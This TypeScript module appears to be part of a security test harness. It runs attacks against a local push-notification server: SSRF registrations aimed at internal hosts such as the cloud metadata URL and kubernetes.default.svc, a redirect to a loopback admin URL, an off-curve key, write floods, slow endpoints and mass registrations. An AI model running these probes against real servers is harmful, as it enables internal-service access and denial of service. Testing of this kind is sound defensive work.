// Push attacks: endpoints that lead into this machine, a push service that
// redirects, a broken key among good devices, a flood of push writes and slow
// endpoints during a send. Sends run the target's own push command.
import { execFile } from 'node:child_process';
import { createECDH, randomBytes, randomUUID } from 'node:crypto';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { DatabaseSync } from 'node:sqlite';
import type { Attack, AttackContext } from './attacks.ts';
import { apiPath, flood, request, statusSummary, TENANT } from './client.ts';

const ATTACKER = '127.0.0.2';
const BUILD = { app_id: 'harbour-academy-app-0001-x', sender_id: 'harbour-academy-sender-00001x' };
// The attacker's push service runs on loopback; a server that checks
// endpoints is told (by its test-only setting) that this name leads there,
// as the attacker's own domain would lead to the attacker's machine.
const ATTACKER_HOST = 'push.attacker.test';
// 65 bytes in the uncompressed form, but (1, 1) is no point of P-256.
const OFF_CURVE = Buffer.concat([Buffer.from([4]), Buffer.alloc(31), Buffer.from([1]), Buffer.alloc(31), Buffer.from([1])]).toString(
  'base64url',
);

function goodKeys() {
  const ecdh = createECDH('prime256v1');
  ecdh.generateKeys();
  return { p256dh: ecdh.getPublicKey().toString('base64url'), auth: randomBytes(16).toString('base64url') };
}

function webRegistration(endpoint: string, keys = goodKeys()) {
  return { ...BUILD, platform: 'web', subscription: { endpoint, expirationTime: null, keys } };
}

function post(ctx: AttackContext, pathFromApp: string, body: unknown, from = ATTACKER) {
  return request({ port: ctx.target.port, path: apiPath(pathFromApp), method: 'POST', body, from });
}

const sendCommand = (ctx: AttackContext) => path.join(path.dirname(ctx.target.mainFile), 'commands', 'send-push.ts');
// A server from before the endpoint checks has no such setting, and its sender
// posts to loopback URLs as they are.
const checksEndpoints = (ctx: AttackContext) => fs.readFileSync(sendCommand(ctx), 'utf8').includes('push-test-host');

// A loopback HTTP server that answers each request as `answer` says.
async function loopbackServer(answer: (request: http.IncomingMessage, response: http.ServerResponse) => void) {
  const hits: string[] = [];
  const server = http.createServer((request, response) => {
    hits.push(request.url ?? '');
    request.resume();
    request.on('end', () => answer(request, response));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const port = (server.address() as AddressInfo).port;
  return {
    hits,
    port,
    close: () => {
      server.closeAllConnections();
      return new Promise<void>((resolve) => server.close(() => resolve()));
    },
  };
}

// Puts registrations straight into the table, as ones stored before (or whose
// name led elsewhere when they were stored), and returns a way to remove them.
function plantRegistrations(ctx: AttackContext, rows: { address: string; keys: { p256dh: string; auth: string } }[]) {
  const db = new DatabaseSync(ctx.target.dbFile);
  try {
    const tenant = db.prepare('SELECT id FROM tenants WHERE email = ?').get(TENANT) as { id: number };
    const now = new Date().toISOString();
    const insert = db.prepare(
      `INSERT INTO push_registrations (tenant_id, app_id, sender_id, platform, address, p256dh, auth, created_at, updated_at)
       VALUES (?, ?, ?, 'web', ?, ?, ?, ?, ?)`,
    );
    db.exec('BEGIN');
    for (const row of rows) insert.run(tenant.id, BUILD.app_id, BUILD.sender_id, row.address, row.keys.p256dh, row.keys.auth, now, now);
    db.exec('COMMIT');
  } finally {
    db.close();
  }
}

function clearRegistrations(ctx: AttackContext): void {
  const db = new DatabaseSync(ctx.target.dbFile);
  try {
    db.exec('DELETE FROM push_registrations');
  } finally {
    db.close();
  }
}

interface SendResult {
  code: number | null;
  output: string;
  seconds: number;
  // The command's peak resident memory.
  peakBytes: number;
}

function runSend(ctx: AttackContext, timeoutMs = 60_000): Promise<SendResult> {
  const args = [sendCommand(ctx), '--db', ctx.target.dbFile, '--tenant', TENANT, '--title', 'Open day', '--text', 'Saturday'];
  if (checksEndpoints(ctx)) args.push('--push-test-host', `${ATTACKER_HOST}=127.0.0.1`);
  const started = performance.now();
  let peakBytes = 0;
  return new Promise((resolve) => {
    const child = execFile(process.execPath, args, { timeout: timeoutMs, encoding: 'utf8' }, (error, stdout, stderr) => {
      clearInterval(sampler);
      const seconds = (performance.now() - started) / 1000;
      const code = error ? (typeof error.code === 'number' ? error.code : null) : 0;
      const output = `${stdout}${stderr}`
        .split('\n')
        .map((line) => line.trim())
        .filter((line) => line && !line.startsWith('Added notification') && !line.startsWith('at '))
        .slice(0, 5)
        .join('; ');
      resolve({ code, output: error?.killed ? `still running after ${timeoutMs / 1000} s (stopped)` : output, seconds, peakBytes });
    });
    const sampler = setInterval(() => {
      try {
        const status = fs.readFileSync(`/proc/${child.pid}/status`, 'utf8');
        peakBytes = Math.max(peakBytes, Number(/VmHWM:\s+(\d+) kB/.exec(status)?.[1] ?? 0) * 1024);
      } catch {
        // gone already
      }
    }, 50);
  });
}

const sendSummary = (result: SendResult) =>
  `push command: exit ${result.code ?? 'killed'} in ${result.seconds.toFixed(1)} s: ${result.output.slice(0, 300)}`;

function endpointNames(): Attack {
  const endpoints = [
    'https://runsc/x',
    'https://vm./x',
    'https://localhost./x',
    'https://metadata.google.internal/computeMetadata/v1/',
    'https://kubernetes.default.svc/x',
    'https://updates.push.services.mozilla.com:8080/x',
    'https://[::1]/x',
  ];
  return {
    name: 'push endpoints into this machine',
    tried: `registers ${endpoints.join(', ')} (runsc and vm: names the hosts file gives 127.0.0.1)`,
    async run(ctx) {
      const answers = [];
      for (const endpoint of endpoints) {
        const answer = await post(ctx, '/api/v1/push/registrations', webRegistration(endpoint));
        answers.push(`${new URL(endpoint).host}: ${answer.status} ${answer.status === 201 ? '' : answer.body.slice(0, 90)}`);
      }
      clearRegistrations(ctx);
      return answers.join('; ');
    },
  };
}

function redirectingPushService(): Attack {
  return {
    name: 'push service redirecting to a loopback admin URL',
    tried: 'two registrations whose push service answers 307 (a POST with its body) and 302 towards http://127.0.0.1:<admin>/admin/…',
    async run(ctx) {
      const admin = await loopbackServer((_request, response) => response.writeHead(200).end('admin'));
      const service = await loopbackServer((request, response) => {
        const status = request.url === '/temporary' ? 307 : 302;
        response.writeHead(status, { location: `http://127.0.0.1:${admin.port}/admin/reset` }).end();
      });
      try {
        const host = checksEndpoints(ctx) ? ATTACKER_HOST : '127.0.0.1';
        plantRegistrations(ctx, [
          { address: `http://${host}:${service.port}/temporary`, keys: goodKeys() },
          { address: `http://${host}:${service.port}/found`, keys: goodKeys() },
        ]);
        const sent = await runSend(ctx);
        return `${sendSummary(sent)}; admin URL requested ${admin.hits.length} times`;
      } finally {
        clearRegistrations(ctx);
        await Promise.all([admin.close(), service.close()]);
      }
    },
  };
}

function offCurveKey(): Attack {
  return {
    name: 'off-curve p256dh among good devices',
    tried: 'registers a 65-byte p256dh off the curve, then a send to it (planted, as if stored earlier) and 15 good devices',
    async run(ctx) {
      const service = await loopbackServer((_request, response) => response.writeHead(201).end());
      try {
        const registered = await post(
          ctx,
          '/api/v1/push/registrations',
          webRegistration('https://push.example.com/off-curve', { ...goodKeys(), p256dh: OFF_CURVE }),
        );
        const host = checksEndpoints(ctx) ? ATTACKER_HOST : '127.0.0.1';
        plantRegistrations(ctx, [
          { address: `http://${host}:${service.port}/off-curve`, keys: { ...goodKeys(), p256dh: OFF_CURVE } },
          ...Array.from({ length: 15 }, (_, n) => ({ address: `http://${host}:${service.port}/good-${n}`, keys: goodKeys() })),
        ]);
        const sent = await runSend(ctx);
        const good = service.hits.filter((hit) => hit.startsWith('/good-')).length;
        return `registration: ${registered.status} ${registered.body.slice(0, 80)}; ${sendSummary(sent)}; good devices reached ${good}/15`;
      } finally {
        clearRegistrations(ctx);
        await service.close();
      }
    },
  };
}

function pushWriteFlood(): Attack {
  return {
    name: 'push write flood, one address',
    tried: '16 parallel loops from one address: start a device, set 20 tags on it, register a phone token; then another customer registers',
    async run(ctx) {
      const statuses = { devices: [] as number[], tags: [] as number[], registrations: [] as number[] };
      const pushAppId = randomUUID();
      await flood(16, ctx.ms, async () => {
        const device = await post(ctx, '/api/v1/push/devices', { push_app_id: pushAppId });
        statuses.devices.push(device.status);
        const deviceId = device.status === 201 ? (JSON.parse(device.body) as { device_id: string }).device_id : randomUUID();
        for (let n = 0; n < 20; n++) {
          statuses.tags.push((await post(ctx, '/api/v1/push/tags', { device_id: deviceId, key: `k${n}`, value: 'x'.repeat(300) })).status);
        }
        const token = { ...BUILD, platform: 'android', token: `flood-${randomUUID()}`, device_id: deviceId };
        statuses.registrations.push((await post(ctx, '/api/v1/push/registrations', token)).status);
      });
      const other = '127.0.0.250';
      const otherDevice = await post(ctx, '/api/v1/push/devices', { push_app_id: pushAppId }, other);
      const otherToken = await post(
        ctx,
        '/api/v1/push/registrations',
        { ...BUILD, platform: 'android', token: `customer-${randomUUID()}` },
        other,
      );
      const db = new DatabaseSync(ctx.target.dbFile, { readOnly: true });
      const count = (table: string) => (db.prepare(`SELECT COUNT(*) AS n FROM ${table}`).get() as { n: number }).n;
      const stored = `stored ${count('push_devices')} devices, ${count('push_device_tags')} tags, ${count('push_registrations')} registrations`;
      db.close();
      clearRegistrations(ctx);
      return (
        `devices ${statusSummary(statuses.devices)}; tags ${statusSummary(statuses.tags)}; registrations ${statusSummary(statuses.registrations)}; ` +
        `${stored}; another customer: device ${otherDevice.status}, registration ${otherToken.status}`
      );
    },
  };
}

function slowEndpoints(): Attack {
  return {
    name: 'slow push endpoints during a send',
    tried: '40 registrations at a push service that accepts the connection and never answers, ahead of 5 good devices',
    async run(ctx) {
      const silent = await loopbackServer(() => {});
      const good = await loopbackServer((_request, response) => response.writeHead(201).end());
      try {
        const host = checksEndpoints(ctx) ? ATTACKER_HOST : '127.0.0.1';
        plantRegistrations(ctx, [
          ...Array.from({ length: 40 }, (_, n) => ({ address: `http://${host}:${silent.port}/slow-${n}`, keys: goodKeys() })),
          ...Array.from({ length: 5 }, (_, n) => ({ address: `http://${host}:${good.port}/good-${n}`, keys: goodKeys() })),
        ]);
        const sent = await runSend(ctx, 90_000);
        return `${sendSummary(sent)}; good devices reached ${good.hits.length}/5`;
      } finally {
        clearRegistrations(ctx);
        await Promise.all([silent.close(), good.close()]);
      }
    },
  };
}

function manyRegistrations(count: number): Attack {
  return {
    name: 'one send to many registrations',
    tried: `${count} registrations (one key pair shared, to plant them fast) at a loopback push service answering 201`,
    async run(ctx) {
      const service = await loopbackServer((_request, response) => response.writeHead(201).end());
      try {
        const host = checksEndpoints(ctx) ? ATTACKER_HOST : '127.0.0.1';
        const keys = goodKeys();
        plantRegistrations(
          ctx,
          Array.from({ length: count }, (_, n) => ({ address: `http://${host}:${service.port}/device-${n}`, keys })),
        );
        const sent = await runSend(ctx, 120_000);
        return `${sendSummary(sent)}; push command peak memory ${(sent.peakBytes / 1024 / 1024).toFixed(0)} MB`;
      } finally {
        clearRegistrations(ctx);
        await service.close();
      }
    },
  };
}

export function pushAttacks(): Attack[] {
  return [endpointNames(), redirectingPushService(), offCurveKey(), pushWriteFlood(), slowEndpoints(), manyRegistrations(10_000)];
}
